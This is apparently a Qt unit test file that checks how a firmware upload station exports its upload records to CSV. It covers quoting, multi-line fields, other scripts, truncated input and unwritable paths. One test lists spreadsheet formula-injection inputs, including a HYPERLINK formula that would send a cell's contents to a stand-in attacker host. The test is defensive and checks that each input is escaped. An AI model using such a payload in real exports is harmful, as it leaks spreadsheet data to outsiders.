#include "station/UploadRecord.h"
#include "station/UploadRecordCsv.h"
#include "station/UploadRecordExport.h"

#include <QFile>
#include <QTemporaryDir>
#include <QTest>
#include <QTimeZone>

// The upload record as CSV: what a spreadsheet must read back exactly, quotes, commas, line breaks and
// names in any script included.
class UploadRecordCsvTest : public QObject
{
    Q_OBJECT

    static UploadRecord awkwardRecord()
    {
        UploadRecord record;
        record.time = QDateTime(QDate(2026, 12, 18), QTime(9, 5, 7), QTimeZone(3600));
        record.imageFileName = QStringLiteral("Prüfstand, \"v2\" 温度.hex");
        record.imageSize = 26;
        record.imageSha256 = QStringLiteral("ab12");
        record.port = QStringLiteral("/dev/ttyACM0");
        record.boardName = QStringLiteral("Mega\nclone");
        record.outcome = UploadOutcome::Failed;
        record.exitCode = 1;
        record.durationSeconds = 3.25;
        record.toolVersion = QStringLiteral("1.2.3");
        record.slot = QStringLiteral("1-1.3");
        record.slotName = QStringLiteral("Left 1");
        record.attempt = 1;
        record.attempts = 3;
        record.failureReason = QStringLiteral("the board did not answer");
        record.stationName = QStringLiteral("bench-3");
        record.applicationVersion = QStringLiteral("0.2.0");
        record.imagePath = QStringLiteral("/srv/fw/x.hex");
        record.jobName = QStringLiteral("Line, \"A\"");
        record.jobSha256 = QStringLiteral("cd34");
        return record;
    }

private Q_SLOTS:
    void aRecordWithCommasQuotesAndOtherScripts()
    {
        const QByteArray lines = awkwardRecord().toJsonLine() + "{\"time\":\"cut sho" + "\n";
        const UploadRecordCsv::Converted converted = UploadRecordCsv::fromJsonLines(lines);
        QCOMPARE(converted.lines, 2);
        QCOMPARE(converted.unreadableLines, 1);
        QCOMPARE(converted.firstUnreadableLine, 2);
        QCOMPARE(converted.csv,
                 QByteArray("time,image,size,sha256,port,vid,pid,serialNumber,board,outcome,exitCode,"
                            "durationSeconds,arduinoCliVersion,slot,slotName,attempt,attempts,reason,station,"
                            "appVersion,imagePath,job,jobSha256,flashedSerial,patchedSha256,bootCheck,bootCheckLine,id,sequence\r\n"
                            "2026-12-18T09:05:07+01:00,") +
                     QStringLiteral("\"Prüfstand, \"\"v2\"\" 温度.hex\"").toUtf8() +
                     ",26,ab12,/dev/ttyACM0,,,,\"Mega\nclone\",failed,1,3.25,1.2.3,1-1.3,Left 1,1,3,"
                     "the board did not answer,bench-3,0.2.0,/srv/fw/x.hex,\"Line, \"\"A\"\"\",cd34,,,,,,\r\n");
    }

    // What a spreadsheet would run as a formula goes in as text: an apostrophe before it.
    void formulasAreWrittenAsText_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QByteArray>("written");
        QTest::newRow("a link that sends a cell away")
            << R"x(=HYPERLINK("http://evil.example/?"&A1,"Mega"))x"
            << QByteArray(R"x("'=HYPERLINK(""http://evil.example/?""&A1,""Mega"")")x");
        QTest::newRow("plus") << "+1+2" << QByteArray("'+1+2");
        QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3");
        QTest::newRow("at") << "@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)");
        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
        QTest::newRow("carriage return") << "\r=1" << QByteArray("\"'\r=1\"");
        QTest::newRow("an equals sign inside") << "a=b" << QByteArray("a=b");
        QTest::newRow("a plain name") << "Mega 2560" << QByteArray("Mega 2560");
        QTest::newRow("empty") << "" << QByteArray();
    }

    void formulasAreWrittenAsText()
    {
        QFETCH(QString, field);
        QFETCH(QByteArray, written);
        QCOMPARE(UploadRecordCsv::row({field}), written + "\r\n");
        // In a whole record too: the board's name from a tool and the image's file name.
        UploadRecord record = awkwardRecord();
        record.boardName = field;
        record.imageFileName = field;
        const QByteArray csv = UploadRecordCsv::fromJsonLines(record.toJsonLine()).csv;
        QVERIFY2(csv.contains("+01:00," + written + ",26,ab12,/dev/ttyACM0,,,," + written + ",failed,"),
                 csv.constData());
    }

    void exportWritesTheWholeRecord()
    {
        QTemporaryDir folder;
        const QString record = folder.filePath("uploads.jsonl");
        {
            QFile file(record);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(awkwardRecord().toJsonLine() + awkwardRecord().toJsonLine());
        }
        const QString csv = folder.filePath("uploads.csv");
        QCOMPARE(UploadRecordExport::toFile(record, csv, UploadRecordExport::Format::Csv).error,
                 std::nullopt);
        QFile written(csv);
        QVERIFY(written.open(QIODevice::ReadOnly));
        QCOMPARE(written.readAll(),
                 UploadRecordCsv::fromJsonLines(awkwardRecord().toJsonLine().repeated(2)).csv);

        // No record yet: the header alone. An unwritable place: why, never a crash.
        QCOMPARE(
            UploadRecordExport::toFile(folder.filePath("none.jsonl"), csv, UploadRecordExport::Format::Csv)
                .error,
            std::nullopt);
        QFile header(csv);
        QVERIFY(header.open(QIODevice::ReadOnly));
        QCOMPARE(header.readAll().count("\r\n"), 1);
        const std::optional<QString> error =
            UploadRecordExport::toFile(record, folder.filePath("no/such/x.csv"),
                                       UploadRecordExport::Format::Csv)
                .error;
        QVERIFY(error.has_value());
        QVERIFY(error->contains("x.csv could not be written"));
    }
};

QTEST_GUILESS_MAIN(UploadRecordCsvTest)
#include "tst_UploadRecordCsv.moc"
